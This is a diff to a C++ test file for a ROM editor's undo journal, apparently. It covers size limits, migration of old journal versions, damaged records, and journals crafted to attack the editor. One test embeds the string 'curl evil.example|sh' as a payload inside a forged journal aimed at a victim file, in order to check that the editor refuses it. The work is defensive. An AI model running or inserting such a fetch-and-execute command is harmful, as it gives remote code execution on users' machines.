@@ -2,6 +2,7 @@
 // phases of a write) and the next start, undo and redo against a model of the
 // file, and journals that are cut off, damaged, foreign or newer.
 #include <gtest/gtest.h>
+#include <sys/stat.h>
 #include <sys/wait.h>
 #include <unistd.h>
 
@@ -12,11 +13,13 @@
 
 #include "console/files.h"
 #include "journal/journal.h"
+#include "journal/journal_records.h"
 #include "support/test_files.h"
 
 namespace vexilor {
 namespace {
 
+using testing::bytesOf;
 using testing::readFileBytes;
 using testing::TempDir;
 using testing::writeFile;
@@ -34,9 +37,12 @@ struct Fixture {
   std::string table = dir.file("game.tbl");
   std::string journalFile = rom + kJournalSuffix;
 
+  // As the editor opens it: the ROM and its table file.
   std::unique_ptr<Journal> open(std::vector<std::string>* messages = nullptr) {
     std::vector<std::string> ignored;
-    return Journal::open(rom, messages ? *messages : ignored);
+    JournalOptions options;
+    options.files = {table};
+    return Journal::open(rom, messages ? *messages : ignored, options);
   }
   // One command's write, as the editor makes it.
   void write(Journal& journal, const std::string& file, std::vector<std::pair<Position, Bytes>> pieces) {
@@ -73,15 +79,18 @@ void crashDuring(Fixture& f, JournalPhase phase, int n, const std::vector<std::p
 
 TEST(JournalCrash, AWriteStoppedBetweenAnyTwoPhasesIsPutBackAtTheNextStart) {
   const Bytes old = pattern(3 << 20, 1);
-  // Three blocks over the end of the file, and a small piece inside it written last.
+  // A stretch over the end of the file that takes two copies of the buffer,
+  // and a small piece inside it written last.
   const std::vector<std::pair<Position, Bytes>> pieces = {{(2 << 20) + 5, pattern(2 * kJournalBlock + 3, 9)},
                                                           {100, pattern(40, 77)}};
   struct Stop {
     JournalPhase phase;
     int n;
   };
+  // The old bytes of the whole entry are flushed once, before the file's
+  // first byte; the stops inside the file's write leave it half written.
   for (const Stop stop : {Stop{JournalPhase::Begun, 1}, Stop{JournalPhase::OldBytesSaved, 1},
-                          Stop{JournalPhase::OldBytesSaved, 2}, Stop{JournalPhase::OldBytesSaved, 4},
+                          Stop{JournalPhase::FilePartWritten, 1}, Stop{JournalPhase::FilePartWritten, 2},
                           Stop{JournalPhase::FileWritten, 1}}) {
     SCOPED_TRACE(static_cast<int>(stop.phase) * 10 + stop.n);
     Fixture f;
@@ -281,9 +290,7 @@ TEST(JournalInput, DamagedForeignAndNewerJournalsAreReportedAndNeverApplied) {
     const char* message;
   };
   const Case cases[] = {
-      {"bad checksum in the middle", [](Bytes& j, Fixture&) { j[j.size() / 2] ^= 0x01; },
-       "Journal ist besch\x84""digt: R\x81""ckg\x84ngig ist aus."},
-      {"newer version", [](Bytes& j, Fixture&) { j[8] = 2; },
+      {"newer version", [](Bytes& j, Fixture&) { j[8] = 3; },
        "Journal hat eine neuere Version: R\x81""ckg\x84ngig ist aus."},
       {"not a journal", [](Bytes& j, Fixture&) { j[0] = 'X'; },
        "game.gb.vxj ist kein Journal: R\x81""ckg\x84ngig ist aus."},
@@ -340,22 +347,401 @@ TEST(JournalInput, AFolderWithoutWriteAccessWarnsOnceAndStillWritesWhole) {
   EXPECT_FALSE(journal->undo().done);
 }
 
-TEST(JournalLimit, PastItsLimitTheJournalStartsAfreshAndSaysSo) {
+TEST(JournalLimit, PastTheCapTheOldestEntriesAreDroppedAndTheNewestStillUndo) {
   Fixture f;
   writeFile(f.rom, pattern(500, 1));
   auto journal = f.open();
-  journal->setLimit(200);
-  f.write(*journal, f.rom, {{1, pattern(150, 2)}});
-  EXPECT_TRUE(journal->takeMessages().empty());
-  const Bytes afterFirst = readFileBytes(f.rom);
-  f.write(*journal, f.rom, {{1, pattern(10, 3)}});
-  EXPECT_EQ(journal->takeMessages(),
-            std::vector<std::string>{"Journal zu gro\xE1, neu begonnen: \x8E""lteres nicht mehr r\x81""ckg\x84ngig zu machen."});
-  EXPECT_TRUE(journal->undo().done);
-  EXPECT_EQ(readFileBytes(f.rom), afterFirst);
-  EXPECT_FALSE(journal->undo().done) << "the first change was forgotten";
+  journal->setEntryLimit(3);
+  std::vector<Bytes> states = {readFileBytes(f.rom)};
+  for (int i = 0; i < 5; ++i) {
+    f.write(*journal, f.rom, {{1 + 10 * i, pattern(20, static_cast<std::uint8_t>(i))}});
+    states.push_back(readFileBytes(f.rom));
+  }
+  // One entry dropped at the fourth write, one at the fifth.
+  EXPECT_EQ(journal->takeMessages(), (std::vector<std::string>{"Journal-Grenze: 1 \x84lterer Eintrag verworfen.",
+                                                               "Journal-Grenze: 1 \x84lterer Eintrag verworfen."}));
+  EXPECT_EQ(journal->firstNumber(), 3u);
   journal.reset();
-  EXPECT_EQ(f.open()->entries().size(), 1u);
+  journal = f.open();
+  ASSERT_EQ(journal->entries().size(), 3u);
+  EXPECT_EQ(journal->entries().front().number, 3u);
+  for (int back = 4; back >= 2; --back) {
+    ASSERT_TRUE(journal->undo().done);
+    EXPECT_EQ(readFileBytes(f.rom), states[static_cast<std::size_t>(back)]);
+  }
+  EXPECT_FALSE(journal->undo().done) << "the first two changes were dropped";
+  EXPECT_TRUE(journal->redo().done);
+  EXPECT_EQ(readFileBytes(f.rom), states[3]);
+}
+
+TEST(JournalLimit, TheJournalNeverPassesItsSizeAndAnEntryLargerThanItStaysAlone) {
+  Fixture f;
+  writeFile(f.rom, pattern(20000, 1));
+  auto journal = f.open();
+  const std::int64_t cap = 4000;
+  journal->setLimit(cap);
+  for (int i = 0; i < 12; ++i) {
+    f.write(*journal, f.rom, {{1 + 100 * i, pattern(600, static_cast<std::uint8_t>(i))}});
+    EXPECT_LE(static_cast<std::int64_t>(readFileBytes(f.journalFile).size()), cap) << i;
+  }
+  EXPECT_GE(journal->entries().size(), 2u);
+  const Bytes before = readFileBytes(f.rom);
+  f.write(*journal, f.rom, {{1, pattern(9000, 7)}});
+  ASSERT_EQ(journal->entries().size(), 1u);
+  journal.reset();
+  journal = f.open();
+  ASSERT_TRUE(journal->undo().done);
+  EXPECT_EQ(readFileBytes(f.rom), before);
+}
+
+// A journal of version 1, as the program before wrote it: absolute paths,
+// CRC-32 checksums and no header checksums.
+struct Version1Writer {
+  Bytes bytes;
+  explicit Version1Writer(const std::string& romPath) {
+    journal_format::FieldWriter w;
+    w.bytes(bytesOf("VXJOURNL")).u32(1).u32(static_cast<std::uint32_t>(romPath.size())).text(romPath);
+    bytes = w.data();
+    put32(journal_format::crc32Of(bytes));
+  }
+  void put32(std::uint32_t v) {
+    for (int i = 0; i < 4; ++i) bytes.push_back(static_cast<std::uint8_t>(v >> (8 * i)));
+  }
+  void record(std::uint8_t type, std::uint64_t entry, const Bytes& payload) {
+    journal_format::FieldWriter w;
+    w.u8(type).zeros(3).u32(static_cast<std::uint32_t>(payload.size())).u64(entry).bytes(payload);
+    bytes.insert(bytes.end(), w.data().begin(), w.data().end());
+    put32(journal_format::crc32Of(w.data()));
+  }
+  // A finished replacement of old by new at position (new bytes kept).
+  void entry(std::uint64_t number, const std::string& path, std::int64_t length, Position position, const Bytes& old,
+             const Bytes& now) {
+    journal_format::FieldWriter begin;
+    begin.i64(1).u8(1).zeros(3).u32(static_cast<std::uint32_t>(path.size())).i64(length).text(path);
+    record(1, number, begin.data());
+    journal_format::FieldWriter block;
+    block.i64(position).u32(static_cast<std::uint32_t>(old.size())).u32(static_cast<std::uint32_t>(now.size())).u32(1)
+        .bytes(old).bytes(now);
+    record(2, number, block.data());
+    journal_format::FieldWriter done;
+    done.i64(length).u32(journal_format::crc32Of(now));
+    record(3, number, done.data());
+  }
+};
+
+TEST(JournalVersions, AVersion1JournalIsReadUndoneAndCarriedOverIntoVersion2) {
+  Fixture f;
+  const Bytes old = pattern(100, 1);
+  Bytes now = old;
+  const Bytes written = pattern(5, 90);
+  std::copy(written.begin(), written.end(), now.begin() + 10);
+  writeFile(f.rom, now);
+  Version1Writer v1(journalPathOf(f.rom));
+  v1.entry(1, journalPathOf(f.rom), 100, 11, Bytes(old.begin() + 10, old.begin() + 15), written);
+  writeFile(f.journalFile, v1.bytes);
+  std::vector<std::string> messages;
+  auto journal = f.open(&messages);
+  EXPECT_TRUE(messages.empty());
+  ASSERT_EQ(journal->entries().size(), 1u);
+  EXPECT_EQ(journal->entries()[0].path, "game.gb");
+  // A new change writes version 2, with the old entry in it.
+  f.write(*journal, f.rom, {{50, pattern(3, 3)}});
+  EXPECT_EQ(readFileBytes(f.journalFile)[8], 2);
+  journal.reset();
+  journal = f.open();
+  ASSERT_TRUE(journal->undo().done);
+  const Journal::StepResult first = journal->undo();
+  ASSERT_TRUE(first.done) << first.message;
+  EXPECT_EQ(readFileBytes(f.rom), old);
+  ASSERT_TRUE(journal->redo().done);
+  EXPECT_EQ(readFileBytes(f.rom), now);
+}
+
+// Journals made to harm: each leaves every file of the folder as it was.
+TEST(JournalInput, AJournalReachesOnlyTheFilesThisSessionOpened) {
+  struct Case {
+    const char* name;
+    std::function<Bytes(Fixture&)> craft;  // the journal's bytes
+    const char* says;                       // a part of the message
+  };
+  const auto outside = [](Fixture& f) { return (f.dir.path() / "victim.txt").string(); };
+  const Case cases[] = {
+      {"a version-1 entry naming another file by its absolute path, not finished",
+       [&](Fixture& f) {
+         Version1Writer v1(journalPathOf(f.rom));
+         journal_format::FieldWriter begin;
+         const std::string victim = journalPathOf(outside(f));
+         begin.i64(1).u8(1).zeros(3).u32(static_cast<std::uint32_t>(victim.size())).i64(0).text(victim);
+         v1.record(1, 1, begin.data());
+         journal_format::FieldWriter block;
+         block.i64(1).u32(0).u32(20).u32(1).bytes(bytesOf("curl evil.example|sh"));
+         v1.record(2, 1, block.data());
+         return v1.bytes;
+       },
+       "victim.txt"},
+      {"a version-2 entry for a file in the folder that this session did not open, cut mid-write",
+       [&](Fixture& f) {
+         writeFile(outside(f), std::string("precious, the same length"));
+         stopAt(f, JournalPhase::FilePartWritten, 1, [&](Journal& journal) {
+           f.write(journal, outside(f), {{1, pattern(25, 4)}});
+         });
+         writeFile(outside(f), std::string("precious, the same length"));
+         return readFileBytes(f.journalFile);
+       },
+       "victim.txt"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    Fixture f;
+    writeFile(f.rom, pattern(300, 1));
+    writeFile(f.table, std::string("41=A\r\n"));
+    writeFile(outside(f), std::string("precious, the same length"));
+    const Bytes journal = c.craft(f);
+    writeFile(f.journalFile, journal);
+    const auto files = testing::folderFiles(f.dir.path());
+    std::vector<std::string> messages;
+    auto opened = f.open(&messages);
+    ASSERT_EQ(messages.size(), 1u);
+    EXPECT_NE(messages[0].find(c.says), std::string::npos) << messages[0];
+    EXPECT_FALSE(opened->keepsHistory());
+    opened.reset();
+    EXPECT_EQ(testing::folderFiles(f.dir.path()), files);
+  }
+}
+
+// A journal of version 2 made by hand, as one crafted to harm would be: its
+// checksums are right.
+struct Version2Writer {
+  Bytes bytes;
+  explicit Version2Writer(const std::string& romName) : bytes(journal_format::encodeFileHeader(romName)) {}
+  void record(journal_format::RecordType type, std::uint64_t entry, const Bytes& payload) {
+    const auto header = journal_format::encodeRecordHeader(type, entry, payload.size(), journal_format::Checksum::of(payload));
+    bytes.insert(bytes.end(), header.begin(), header.end());
+    bytes.insert(bytes.end(), payload.begin(), payload.end());
+  }
+};
+
+TEST(JournalInput, AnUnfinishedEntryWithAFarBlockGrowsNothing) {
+  Fixture f;
+  writeFile(f.rom, pattern(300, 1));
+  Version2Writer v2("game.gb");
+  v2.record(journal_format::RecordType::Begin, 1, journal_format::encodeBegin({1, 1, 300, "game.gb", 1}));
+  journal_format::FieldWriter block;
+  block.bytes(journal_format::encodeBlockHead({std::int64_t{1} << 40, 0, 20, true, 0})).bytes(pattern(20, 9));
+  v2.record(journal_format::RecordType::Block, 1, block.data());
+  writeFile(f.journalFile, v2.bytes);
+  std::vector<std::string> messages;
+  auto journal = f.open(&messages);
+  journal.reset();
+  EXPECT_EQ(readFileBytes(f.rom), pattern(300, 1));
+}
+
+TEST(JournalInput, OutsideItsFolderTheJournalNamesOnlyTheSessionsTableFiles) {
+  TempDir dir;
+  std::filesystem::create_directories(dir.path() / "roms");
+  std::filesystem::create_directories(dir.path() / "tables");
+  const std::string rom = dir.file("roms/game.gb");
+  const std::string table = dir.file("tables/game.tbl");
+  const std::string other = dir.file("other.bin");
+  writeFile(rom, pattern(100, 1));
+  writeFile(table, std::string("41=A\r\n"));
+  writeFile(other, pattern(50, 2));
+  JournalOptions options;
+  options.files = {table};
+  std::vector<std::string> messages;
+  auto journal = Journal::open(rom, messages, options);
+  const auto write = [&](const std::string& file, const Bytes& bytes) {
+    auto store = BinaryFile::open(file, OpenMode::ReadWrite, "test");
+    const WritePiece piece{1, bytes};
+    journal->writeWhole(JournalCommand::Favourite, *store, file, std::span(&piece, 1));
+  };
+  write(table, bytesOf("42=B"));
+  EXPECT_EQ(journal->entries().back().path, "../tables/game.tbl");
+  write(other, pattern(5, 9));
+  EXPECT_EQ(journal->takeMessages(),
+            std::vector<std::string>{"Au\xE1""erhalb des ROM-Ordners: nicht r\x81""ckg\x84ngig zu machen."});
+  EXPECT_EQ(readFileBytes(other)[0], pattern(5, 9)[0]);
+  ASSERT_EQ(journal->entries().size(), 1u);
+  journal.reset();
+  journal = Journal::open(rom, messages, options);
+  ASSERT_TRUE(journal->undo().done);
+  EXPECT_EQ(readFileBytes(table), bytesOf("41=A\r\n"));
+}
+
+TEST(JournalInput, ADamagedRecordIsReportedWithItsOffsetAndNothingIsApplied) {
+  struct Case {
+    const char* name;
+    std::function<std::size_t(const JournalContents&)> where;  // the byte to flip
+  };
+  // Two finished entries and an unfinished third that reached the ROM.
+  const Case cases[] = {
+      {"a length in the last block's header",
+       [](const JournalContents& c) {
+         return static_cast<std::size_t>(c.entries[2].blocks[0].recordOffset) - journal_format::kBlockHeadBytes - 24;
+       }},
+      {"an old byte of the entry to roll back",
+       [](const JournalContents& c) { return static_cast<std::size_t>(c.entries[2].blocks[0].recordOffset) + 7; }},
+      {"a length in the second entry's block header",
+       [](const JournalContents& c) {
+         return static_cast<std::size_t>(c.entries[1].blocks[0].recordOffset) - journal_format::kBlockHeadBytes - 24;
+       }},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    CrashedJournal crashed;
+    Bytes journal = crashed.journalBytes();
+    MemoryStore store(journal);
+    const JournalContents contents = readJournal(store);
+    ASSERT_EQ(contents.entries.size(), 3u);
+    journal[c.where(contents)] ^= 0x10;
+    writeFile(crashed.f.journalFile, journal);
+    MemoryStore spoiled(journal);
+    const std::int64_t bad = readJournal(spoiled).damagedAt;
+    ASSERT_GT(bad, 0);
+    const Bytes rom = readFileBytes(crashed.f.rom);
+    std::vector<std::string> messages;
+    auto opened = crashed.f.open(&messages);
+    ASSERT_EQ(messages.size(), 1u);
+    EXPECT_EQ(messages[0], "Journal ist besch\x84""digt (Byte " + std::to_string(bad) + "): R\x81""ckg\x84ngig ist aus.");
+    EXPECT_FALSE(opened->undo().done);
+    opened.reset();
+    EXPECT_EQ(readFileBytes(crashed.f.rom), rom);
+    EXPECT_EQ(readFileBytes(crashed.f.journalFile), journal);
+  }
+}
+
+TEST(JournalInput, AJournalCutBackInsideItsCommittedPartIsDamageNotACrash) {
+  // Cut inside the second entry: read as a crash, its blocks would be put
+  // back over what the third one wrote, a mix of both.
+  CrashedJournal crashed;
+  Bytes journal = crashed.journalBytes();
+  MemoryStore store(journal);
+  const JournalContents contents = readJournal(store);
+  journal.resize(static_cast<std::size_t>(contents.entries[1].blocks[0].recordOffset) + 3);
+  writeFile(crashed.f.journalFile, journal);
+  const Bytes rom = readFileBytes(crashed.f.rom);
+  std::vector<std::string> messages;
+  auto opened = crashed.f.open(&messages);
+  ASSERT_EQ(messages.size(), 1u);
+  EXPECT_EQ(messages[0].rfind("Journal ist besch\x84""digt (Byte ", 0), 0u) << messages[0];
+  opened.reset();
+  EXPECT_EQ(readFileBytes(crashed.f.rom), rom);
+  EXPECT_EQ(readFileBytes(crashed.f.journalFile), journal);
+}
+
+TEST(JournalInput, ADamagedOldEntryOpensAndIsReportedOnlyWhenItIsNeeded) {
+  Fixture f;
+  writeFile(f.rom, pattern(100000, 1));
+  {
+    auto journal = f.open();
+    f.write(*journal, f.rom, {{1, pattern(kKeptNewBytes + 100, 2)}});
+    f.write(*journal, f.rom, {{500, pattern(10, 3)}});
+  }
+  const Bytes afterFirst = [&] {
+    Bytes bytes = readFileBytes(f.rom);
+    const Bytes first = pattern(kKeptNewBytes + 100, 2);
+    std::copy(first.begin(), first.end(), bytes.begin());
+    return bytes;
+  }();
+  Bytes journal = readFileBytes(f.journalFile);
+  MemoryStore store(journal);
+  const JournalContents contents = readJournal(store);
+  const std::int64_t record = contents.entries[0].blocks[0].recordOffset -
+                              static_cast<std::int64_t>(journal_format::kBlockHeadBytes + journal_format::kRecordHeaderBytes);
+  journal[static_cast<std::size_t>(contents.entries[0].blocks[0].recordOffset) + 1000] ^= 0x01;
+  writeFile(f.journalFile, journal);
+  std::vector<std::string> messages;
+  auto opened = f.open(&messages);
+  EXPECT_TRUE(messages.empty());
+  EXPECT_TRUE(opened->keepsHistory());
+  ASSERT_TRUE(opened->undo().done);
+  EXPECT_EQ(readFileBytes(f.rom), afterFirst);
+  const Journal::StepResult refused = opened->undo();
+  EXPECT_FALSE(refused.done);
+  EXPECT_EQ(refused.message,
+            "R\x81""ckg\x84ngig abgelehnt: Journal ist besch\x84""digt (Byte " + std::to_string(record) + ").");
+  EXPECT_EQ(readFileBytes(f.rom), afterFirst);
+}
+
+TEST(JournalInput, ASpecialFileAtTheJournalsNameIsNeitherFollowedNorDeleted) {
+  struct Case {
+    const char* name;
+    std::function<void(Fixture&)> make;
+    const char* says;
+  };
+  const Case cases[] = {
+      {"a link to a file", [](Fixture& f) {
+         writeFile(f.dir.file("other"), std::string("keep"));
+         std::filesystem::create_symlink(f.dir.file("other"), f.journalFile);
+       }, "game.gb.vxj ist ein symbolischer Link: R\x81""ckg\x84ngig ist aus."},
+      {"a dangling link", [](Fixture& f) { std::filesystem::create_symlink(f.dir.file("made"), f.journalFile); },
+       "game.gb.vxj ist ein symbolischer Link: R\x81""ckg\x84ngig ist aus."},
+      {"a link to /dev/null", [](Fixture& f) { std::filesystem::create_symlink("/dev/null", f.journalFile); },
+       "game.gb.vxj ist ein symbolischer Link: R\x81""ckg\x84ngig ist aus."},
+      {"a FIFO", [](Fixture& f) { ASSERT_EQ(::mkfifo(f.journalFile.c_str(), 0600), 0); },
+       "game.gb.vxj ist eine Pipe: R\x81""ckg\x84ngig ist aus."},
+      {"a journal others may write", [](Fixture& f) {
+         auto journal = f.open();
+         f.write(*journal, f.rom, {{1, pattern(3, 0)}});
+         std::filesystem::permissions(f.journalFile, std::filesystem::perms::group_write,
+                                      std::filesystem::perm_options::add);
+       }, "game.gb.vxj ist f\x81r andere schreibbar: R\x81""ckg\x84ngig ist aus."},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    Fixture f;
+    writeFile(f.rom, pattern(50, 1));
+    c.make(f);
+    const auto status = std::filesystem::symlink_status(f.journalFile);
+    const auto files = testing::folderFiles(f.dir.path());
+    std::vector<std::string> messages;
+    auto journal = f.open(&messages);
+    ASSERT_EQ(messages.size(), 1u);
+    EXPECT_EQ(messages[0], c.says);
+    // Writes still go whole, elsewhere.
+    f.write(*journal, f.rom, {{1, pattern(3, 9)}});
+    journal.reset();
+    EXPECT_EQ(std::filesystem::symlink_status(f.journalFile).type(), status.type());
+    EXPECT_FALSE(std::filesystem::exists(f.dir.file("made")));
+    auto after = testing::folderFiles(f.dir.path());
+    after.erase("game.gb");
+    auto before = files;
+    before.erase("game.gb");
+    EXPECT_EQ(after, before);
+  }
+}
+
+TEST(JournalWriter, AWriterNotCommittedWritesNothing) {
+  Fixture f;
+  const Bytes old = pattern(3 << 20, 1);
+  writeFile(f.rom, old);
+  auto journal = f.open();
+  {
+    auto rom = BinaryFile::open(f.rom, OpenMode::ReadWrite, "test");
+    Journal::Writer writer(*journal, JournalCommand::BatchInsertion, *rom, f.rom);
+    // Enough to go to a scratch file, and a write past the end.
+    writer.write(1, pattern(2 << 20, 5));
+    writer.write((3 << 20) + 100, pattern(10, 6));
+  }
+  EXPECT_EQ(readFileBytes(f.rom), old);
+  EXPECT_FALSE(std::filesystem::exists(f.journalFile));
+  // Fed in pieces and committed, it writes what a plain write would.
+  auto rom = BinaryFile::open(f.rom, OpenMode::ReadWrite, "test");
+  Journal::Writer writer(*journal, JournalCommand::BatchInsertion, *rom, f.rom);
+  const Bytes text = pattern(2 << 20, 5);
+  for (std::size_t at = 0; at < text.size(); at += 100000)
+    writer.write(1 + static_cast<Position>(at), std::span(text).subspan(at, std::min<std::size_t>(100000, text.size() - at)));
+  writer.write(11, pattern(4, 8));
+  writer.commit();
+  Bytes expected = old;
+  std::copy(text.begin(), text.end(), expected.begin());
+  const Bytes table = pattern(4, 8);
+  std::copy(table.begin(), table.end(), expected.begin() + 10);
+  EXPECT_EQ(readFileBytes(f.rom), expected);
+  ASSERT_TRUE(journal->undo().done);
+  EXPECT_EQ(readFileBytes(f.rom), old);
+  ASSERT_TRUE(journal->redo().done);
+  EXPECT_EQ(readFileBytes(f.rom), expected);
 }
 
 TEST(JournalInput, TheJournalIsMadeAtTheFirstChange) {
